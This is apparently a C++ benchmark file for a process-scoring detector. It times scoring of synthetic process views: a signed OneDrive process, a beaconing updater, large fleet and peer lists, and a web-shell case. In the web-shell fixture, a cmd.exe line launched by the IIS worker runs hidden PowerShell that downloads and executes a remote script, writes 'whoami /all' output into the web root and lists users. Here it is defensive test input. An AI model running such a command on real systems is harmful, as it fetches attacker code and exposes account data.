// The process scorer on three typical views: what a responder pays for each new shell and the
// watch cycle for each tracked program. Goal: a median under 5 microseconds per view.
//   bench_scorer --benchmark_repetitions=10 --benchmark_report_aggregates_only=true
#include <benchmark/benchmark.h>

#include <string>

#include "score/score.h"

namespace {

using namespace brevant;

constexpr double kNow = 1'700'000'000;
const PolicyTable kPolicy = {{"unusual_port", -1}, {"beaconing", 1}};
const std::vector<ShapePair> kPairs = {{"beaconing", "unusual_port"},
                                       {"risky_command_line", "shell_from_web_server"}};

// An installed, signed program with a short command line and two ordinary connections.
ProcessView signed_program() {
  ProcessView view;
  view.name = "OneDrive.exe";
  view.path = "C:\\Program Files\\Microsoft OneDrive\\OneDrive.exe";
  view.parent_name = "explorer.exe";
  view.system = "windows";
  view.cmdline = "\"C:\\Program Files\\Microsoft OneDrive\\OneDrive.exe\" /background";
  view.signature =
      Signature{"signed", "CN=Microsoft Corporation, O=Microsoft Corporation, L=Redmond"};
  view.remotes = {{"13.107.42.12", 443, {"onedrive.live.com"}},
                  {"20.190.160.1", 443, {"login.live.com"}}};
  view.baseline_days = 40;
  view.baseline_overlap = 0.9;
  return view;
}

// cmd.exe started by the web server with a 200-character download-and-run command line.
ProcessView web_shell() {
  ProcessView view;
  view.name = "cmd.exe";
  view.path = "C:\\Windows\\System32\\cmd.exe";
  view.parent_name = "w3wp.exe";
  view.system = "windows";
  std::string line =
      "cmd.exe /c powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient).DownloadString("
      "'http://203.0.113.50/stage/update.ps1'); whoami /all > C:\\inetpub\\wwwroot\\out.txt\" & "
      "net user";
  line.resize(200, ' ');
  view.cmdline = line;
  view.served = true;
  return view;
}

// A program outside the system folders with 20 remote ends and a history of contacts to each.
ProcessView busy_program() {
  ProcessView view;
  view.name = "updater.exe";
  view.path = "C:\\Users\\alice\\AppData\\Local\\Updater\\updater.exe";
  view.parent_name = "explorer.exe";
  view.system = "windows";
  view.cmdline = "updater.exe --service";
  view.signature = Signature{"unsigned", ""};
  for (int i = 0; i < 20; ++i) {
    std::string address = "45.33." + std::to_string(i) + ".7";
    auto port = static_cast<uint16_t>(i % 2 == 0 ? 443 : 8000 + i);
    view.remotes.push_back({address, port, {"cdn" + std::to_string(i) + ".example.net"}});
    // Twelve connections each, oldest first as the watcher records them, mostly within the last
    // half hour: at irregular moments, but to the first two ends at a steady pace, which the
    // scorer reports as beacons.
    ContactTimes contact{address, port, {}};
    double at = kNow - i;
    for (int k = 0; k < 12; ++k) {
      contact.times.insert(contact.times.begin(), at);
      at -= i < 2 ? 120.0 : 40.0 + (k * 37 + i * 11) % 170;
    }
    view.contacts.push_back(std::move(contact));
  }
  view.file_age = 4000;
  return view;
}

// A program with 10,000 public remote ends, half of them on a fleet list of 10,000 entries.
ProcessView many_remotes_and_fleet() {
  ProcessView view = busy_program();
  view.remotes.clear();
  view.contacts.clear();
  for (int i = 0; i < 10000; ++i) {
    std::string address = "45." + std::to_string(i / 250) + "." + std::to_string(i % 250) + ".9";
    view.remotes.push_back({address, 443, {}});
    std::string listed = i % 2 == 0 ? address : "81.2." + std::to_string(i / 250) + ".1";
    view.fleet.push_back({listed, "case " + std::to_string(i)});
  }
  return view;
}

// A server program with 1,000 ports, each with ten recent peers (one of them on the advisory
// list, so every port raises a signal), against 10,000 suspect machines and 10,000 Tor exits.
ProcessView many_inbound_peers() {
  ProcessView view = busy_program();
  for (int p = 0; p < 1000; ++p) {
    InboundPort port{static_cast<uint16_t>(20000 + p), {}};
    for (int k = 0; k < 9; ++k) {
      port.peers.push_back({"62.1." + std::to_string(p % 250) + "." + std::to_string(k), kNow});
    }
    port.peers.push_back({"38.244.50.120", kNow});
    view.inbound.push_back(std::move(port));
  }
  for (int i = 0; i < 10000; ++i) {
    view.suspects.push_back("10.9." + std::to_string(i / 250) + "." + std::to_string(i % 250));
    view.exits.push_back("62.1." + std::to_string(i / 250 + 250) + "." + std::to_string(i % 250));
  }
  return view;
}

// 10,000 learned pairs that never match, judged against a view with many signals.
std::vector<ShapePair> many_pairs() {
  std::vector<ShapePair> pairs;
  for (int i = 0; i < 10000; ++i) {
    pairs.push_back({"kind_a" + std::to_string(i), "kind_b" + std::to_string(i)});
  }
  return pairs;
}

void score_view(benchmark::State& state, const ProcessView& view,
                const std::vector<ShapePair>& pairs = kPairs) {
  std::size_t signals = 0;
  for (auto _ : state) {
    Assessment assessment = score_process(view, kNow, kPolicy, pairs, "c:\\windows\\");
    signals = assessment.signals.size();
    benchmark::DoNotOptimize(assessment);
  }
  state.counters["signals"] = static_cast<double>(signals);
}

void BM_SignedProgram(benchmark::State& state) {
  score_view(state, signed_program());
}
void BM_WebShell(benchmark::State& state) {
  score_view(state, web_shell());
}
void BM_BusyProgram(benchmark::State& state) {
  score_view(state, busy_program());
}

// The large inputs: each must grow in step with its size, never with the product of two.
void BM_ManyRemotesAndFleet(benchmark::State& state) {
  score_view(state, many_remotes_and_fleet());
}
void BM_ManyInboundPeers(benchmark::State& state) {
  score_view(state, many_inbound_peers(), many_pairs());
}

BENCHMARK(BM_SignedProgram)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_WebShell)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_BusyProgram)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_ManyRemotesAndFleet)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_ManyInboundPeers)->Unit(benchmark::kMillisecond);

}  // namespace
